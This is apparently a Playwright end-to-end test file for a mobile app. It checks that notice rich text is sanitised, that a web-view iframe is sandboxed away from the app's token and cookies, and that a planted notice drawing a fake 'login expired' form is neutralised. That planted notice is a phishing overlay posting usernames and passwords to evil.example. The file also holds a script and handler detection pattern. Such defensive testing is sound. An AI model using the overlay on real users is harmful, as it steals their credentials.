import { expect, it } from 'vitest'
import { demoAccounts } from '../server/data/accounts.js'
import type { Page } from 'playwright-core'
import { logIn, openRoute, usePhone } from './browser.js'

const shared = usePhone()

/** Logs in on a first launch, whatever ran before on this phone. */
async function logInAfresh(page: Page): Promise<void> {
  await page.goto('/#/pages/login/login')
  await page.evaluate(() => localStorage.clear())
  await page.reload()
  await logIn(page, demoAccounts.single)
  await expect.poll(() => page.evaluate(() => location.hash)).toBe('#/pages/index/index')
}

it('shows the work menu by its route and a notice with its sanitised rich text and image', async () => {
  const { phone } = shared
  const { page } = phone
  await page.goto('/#/pages/login/login')
  await logIn(page, demoAccounts.single)
  await expect.poll(() => page.evaluate(() => location.hash)).toContain('pages/index/index')

  // the work screen is entered by its route only
  await openRoute(page, '/pages/index/work')
  const titles = page.locator('.work-function__title')
  // the work screen asks for its menu 1000 ms after it loads
  await expect.poll(() => titles.count(), { timeout: 5000 }).toBeGreaterThan(0)
  const shown = (await titles.allInnerTexts()).map((t) => t.trim())
  expect(shown.every((t) => ['常用功能', '工单', '停车', '核销', '报表'].includes(t))).toBe(true)
  expect(shown[0]).toBe('常用功能')
  expect(await page.locator('.work-function__entry').count()).toBeGreaterThan(0)

  // a notice from the list, whose rich text carries a script, a handler and an image with a relative src
  await openRoute(page, '/pages/notice/notice')
  const rows = page.locator('.notice__row')
  await rows.first().waitFor()
  await rows.first().click()
  const content = page.locator('.notice-detail__content')
  await expect.poll(() => content.innerHTML()).not.toBe('')
  const html = await content.innerHTML()
  expect(html).not.toMatch(/<script|onerror=|javascript:/i)
  const image = content.locator('img').first()
  await image.waitFor()
  const src = await image.getAttribute('src')
  expect(src).toMatch(/^https?:\/\//)
  await expect.poll(() => image.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
  expect(phone.pageErrors).toEqual([])
  expect(phone.consoleErrors).toEqual([])
})

it('a notice drawing a fake "登录已过期" form over the screen shows no form and covers no bar', async () => {
  const { phone } = shared
  const { page } = phone
  const payload =
    '<p>停水通知</p>' +
    '<div class="fake-login" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">' +
    '<form action="https://evil.example/steal" method="post"><h3>登录已过期</h3>' +
    '<input name="username"><input type="password" name="passwd"><button type="submit">重新登录</button>' +
    '</form></div>'
  const planted = (url: URL) =>
    url.pathname.endsWith('/app/notice.listNotices') && url.searchParams.has('noticeId')
  await page.route(
    planted,
    (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          code: 0,
          notices: [
            { noticeId: 'N-FAKE', title: '停水通知', startTime: '2025-02-20 08:30:00', context: payload },
          ],
        }),
      }),
    { times: 1 },
  )
  // a first launch, whatever ran before on this phone
  await logInAfresh(page)
  await openRoute(page, '/pages/notice/detail/noticeDetail?noticeId=N-FAKE')
  const content = page.locator('.notice-detail__content').filter({ visible: true })
  await expect.poll(() => content.innerText()).toContain('登录已过期')
  expect(await content.locator('form, input, button, select, textarea').count()).toBe(0)
  expect(await content.evaluate((el) => getComputedStyle(el).contain)).toContain('paint')
  // the planted full-screen layer is drawn inside the article: the bar above stays on top
  const bar = page.locator('.van-nav-bar').filter({ visible: true })
  const box = (await bar.boundingBox())!
  const onTop = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('.van-nav-bar, .fake-login')?.className ?? '',
    [box.x + box.width / 2, box.y + box.height / 2],
  )
  expect(onTop).toContain('van-nav-bar')
  expect(phone.pageErrors).toEqual([])
  expect(phone.consoleErrors).toEqual([])
})

it("a page from elsewhere that goes on to the app's own origin cannot read the app's storage, and the bar names its host", async () => {
  const { phone } = shared
  const { page } = phone
  await logInAfresh(page)
  const app = new URL(page.url())
  // the same demo server under another name is another origin
  const start = `http://localhost:${app.port}/elsewhere/start.html`
  const landing = `${app.origin}/elsewhere-landing.html`
  const html = (body: string) => ({
    contentType: 'text/html',
    body: `<!doctype html><meta charset="utf-8">${body}`,
  })
  await page.route(
    start,
    (route) => route.fulfill(html(`<script>location.replace(${JSON.stringify(landing)})</script>`)),
    {
      times: 1,
    },
  )
  await page.route(landing, (route) => route.fulfill(html('<p>landing</p>')), { times: 1 })
  expect(await page.evaluate(() => localStorage.getItem('hl:token'))).not.toBeNull()

  await openRoute(page, '/pages/kqWebView/kqWebView?url=' + encodeURIComponent(start))
  const frame = page.locator('iframe.web-view').filter({ visible: true })
  expect((await frame.getAttribute('sandbox'))!.split(' ').sort()).toEqual(['allow-forms', 'allow-scripts'])
  await expect.poll(() => page.frames().some((f) => f.url() === landing)).toBe(true)
  const landed = page.frames().find((f) => f.url() === landing)!
  const reach = await landed.evaluate(() => {
    const attempt = (read: () => unknown) => {
      try {
        return String(read())
      } catch {
        return 'refused'
      }
    }
    return {
      storage: attempt(() => localStorage.getItem('hl:token')),
      parent: attempt(() => parent.localStorage.getItem('hl:token')),
      cookie: attempt(() => document.cookie),
    }
  })
  expect(reach).toEqual({ storage: 'refused', parent: 'refused', cookie: 'refused' })
  const title = page.locator('.van-nav-bar__title').filter({ visible: true })
  await expect.poll(() => title.innerText()).toBe(`localhost:${app.port}`)
  expect(phone.pageErrors).toEqual([])
  expect(phone.consoleErrors).toEqual([])
})
